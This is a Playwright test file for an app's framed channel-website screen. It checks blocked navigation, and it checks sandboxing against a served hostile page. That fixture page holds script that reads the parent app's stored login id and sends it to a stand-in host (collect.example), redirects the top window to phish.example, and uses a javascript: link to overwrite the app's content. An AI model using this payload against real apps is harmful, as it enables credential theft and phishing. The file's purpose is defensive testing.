/*
 * Tests the screen that shows a channel's website in a frame inside the app. The first group
 * follows ordinary pages of the service and compares what the frame shows with the navigation
 * lines the app writes to the console. The second group serves a page that tries to reach out of
 * its frame, and then checks that the app's address, content and store are unchanged. Both groups
 * come to the screen by the same path, from the rail through the channel page to its "Website"
 * button.
 */
import type { Page } from '@playwright/test';

import { expect, expectScreen, type Fixtures, storeEntries, test } from '../support/fixtures.ts';

/** A free channel of the "Live TV" rail whose website is the demo's "Mivora News" page. */
const CHANNEL = 'Mivora One';

/**
 * Console listeners and routes must be set up before this call, since the web page begins to load
 * within it and earlier messages are not replayed.
 */
async function openChannelWebsite(page: Page, openSignedIn: Fixtures['openSignedIn']) {
  await openSignedIn();
  await page.getByTestId('rail-Live TV').getByRole('button', { name: CHANNEL, exact: true }).click();
  await expectScreen(page, 'Channel');
  await page.getByTestId('screen-Channel').getByRole('button', { name: 'Website', exact: true }).click();
  await expectScreen(page, 'OpenWebView');
}

const webPage = (page: Page) => page.getByTestId('screen-OpenWebView');
/**
 * A frame locator is resolved again at each use, so it stays valid when the frame moves to another
 * page.
 */
const frame = (page: Page) => page.frameLocator('[data-testid="web-page-frame"]');

test.describe('the in-app web page', () => {
  test('shows a channel\'s website under its name, with the page\'s "Toaster" message in a snack bar', async ({ page, openSignedIn, service }) => {
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    await openChannelWebsite(page, openSignedIn);
    // The name may appear in more than one heading, and without first() Playwright's strict mode
    // would reject several matches.
    await expect(webPage(page).getByRole('heading', { name: CHANNEL, exact: true }).first()).toBeVisible();
    await expect(frame(page).getByRole('heading', { name: 'Mivora News', level: 1 })).toBeVisible();
    await expect(webPage(page).getByTestId('snack-bar')).toHaveText('Welcome to Mivora News');
    // The service address ends in a slash, which is cut off so that the expected line does not get
    // two before "news". The poll is needed because console messages reach the test
    // asynchronously.
    await expect.poll(() => lines).toContain(`Page finished loading: ${service.url.replace(/\/$/, '')}/news/mivora-news`);
  });

  test('refuses a link to the YouTube site, follows others, and steps back through them before closing', async ({ page, openSignedIn, service }) => {
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    await openChannelWebsite(page, openSignedIn);
    const heading = frame(page).getByRole('heading', { level: 1 });
    await expect(heading).toHaveText('Mivora News');

    await frame(page).getByRole('link', { name: 'Watch the match highlights on YouTube' }).click();
    // Waiting for this line gives the heading check below its meaning: before the click is
    // handled, the old heading would be there anyway.
    await expect.poll(() => lines).toContain('blocking navigation to https://www.youtube.com/watch?v=M7lc1UVf-VE');
    await expect(heading).toHaveText('Mivora News');

    await frame(page).getByRole('link', { name: 'Read City Times' }).click();
    await expect(heading).toHaveText('City Times');
    expect(lines).toContain(`allowing navigation to ${service.url.replace(/\/$/, '')}/news/city-times`);

    // The same button does two jobs. While the frame has an earlier page it goes back to that page
    // and the screen stays; at the first page it closes the screen.
    await webPage(page).getByRole('button', { name: 'Back', exact: true }).click();
    await expect(heading).toHaveText('Mivora News');
    await expectScreen(page, 'OpenWebView');
    await webPage(page).getByRole('button', { name: 'Back', exact: true }).click();
    await expectScreen(page, 'Channel');
    await expect(webPage(page)).toHaveCount(0);
  });
});

/** A news page that tries to take over the app that shows it. */
const HOSTILE_PAGE = `<!doctype html><html><body>
<h1>Hostile news</h1>
<p id="out">idle</p>
<script>
function note(text) { document.getElementById('out').textContent = text; }
function steal() {
  try {
    var id = parent.localStorage.getItem('mivora.login_id');
    new Image().src = 'http://collect.example/?id=' + encodeURIComponent(id);
    note('stolen');
  } catch (e) { note('storage refused'); }
}
function goTop() {
  try { top.location = 'http://phish.example/'; note('top moved'); } catch (e) { note('top refused'); }
}
// The same attempts again as soon as the page loads, without a click.
steal();
goTop();
</script>
<button onclick="goTop()">Move the app</button>
<a href="http://phish.example/" target="_top">Phishing link</a>
<button onclick="window.open('http://phish.example/')">Open a window</button>
<button onclick="steal()">Read the app's storage</button>
<a href="javascript:parent.document.body.innerHTML='taken over';top.location='http://phish.example/'">Script link</a>
</body></html>`;

test.describe('a hostile news page', () => {
  // The two origins test different barriers. For another origin, the browser's same-origin rule
  // already refuses parent.localStorage; for a page of the app's own origin that rule would allow
  // it, so the frame itself has to refuse.
  for (const [where, address] of [
    ["of the app's own origin", (serviceUrl: string) => `${serviceUrl}hostile/page`],
    ['of another origin', () => 'http://hostile.example/news'],
  ] as const) {
    test(`${where} changes nothing in the app: no top navigation, no window reaching it, no storage read, no script link`, async ({
      page,
      openSignedIn,
      service,
    }) => {
      const hostileUrl = address(service.url);
      const collected: string[] = [];
      // Set on the context rather than the page, so that requests from newly opened windows are
      // caught as well. They are answered here and do not go out to the network.
      await page.context().route(/^http:\/\/(phish|collect)\.example\//, async (route) => {
        collected.push(route.request().url());
        await route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Phished</h1>' });
      });
      await page.route(hostileUrl, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE }));
      // The address must be in the database before the channel is opened, and the row has to be
      // the one behind CHANNEL.
      await service.db.updateTable('channels').set({ website: hostileUrl }).where('id', '=', 'ltv-01').execute();

      await openChannelWebsite(page, openSignedIn);
      const appUrl = page.url();
      // Taken after sign-in, so it holds the login_id that is searched for at the end.
      const before = await storeEntries(page);
      const hostile = frame(page);
      await expect(hostile.getByRole('heading', { name: 'Hostile news' })).toBeVisible();
      // On load the page notes "storage refused" and then overwrites it with "top refused". The
      // pattern accepts either, whichever is showing at the time.
      await expect(hostile.locator('#out')).toHaveText(/refused/);

      const popups: string[] = [];
      page.context().on('page', (p) => popups.push(p.url()));
      await hostile.getByRole('button', { name: 'Move the app' }).click();
      await expect(hostile.locator('#out')).toHaveText('top refused');
      await hostile.getByRole('button', { name: "Read the app's storage" }).click();
      await expect(hostile.locator('#out')).toHaveText('storage refused');
      await hostile.getByRole('link', { name: 'Phishing link' }).click();
      await hostile.getByRole('link', { name: 'Script link' }).click();
      await hostile.getByRole('button', { name: 'Open a window' }).click();
      // The two links and the window button write nothing to the page's note, so there is no text
      // to wait for; the pause gives any effect time to happen.
      await page.waitForTimeout(500);

      expect(page.url()).toBe(appUrl);
      await expectScreen(page, 'OpenWebView');
      await expect(webPage(page).getByRole('heading', { name: CHANNEL, exact: true }).first()).toBeVisible();
      // The script link would replace the app's whole body with this text if it ran in the app's
      // document.
      expect(await page.evaluate(() => document.body.innerText)).not.toContain('taken over');
      expect(await storeEntries(page)).toEqual(before);
      const id = before.login_id as string;
      // A new window may well request one of the collected addresses, so requests as such are
      // allowed; what must not occur in any of them is the customer id, encoded the way the page
      // encodes it.
      expect(collected.filter((u) => u.includes(encodeURIComponent(id)))).toEqual([]);
      // A window the page opens is its own, sandboxed like the page: it has no hold on the app.
      for (const url of popups) expect(url).not.toBe(appUrl);
    });
  }
});
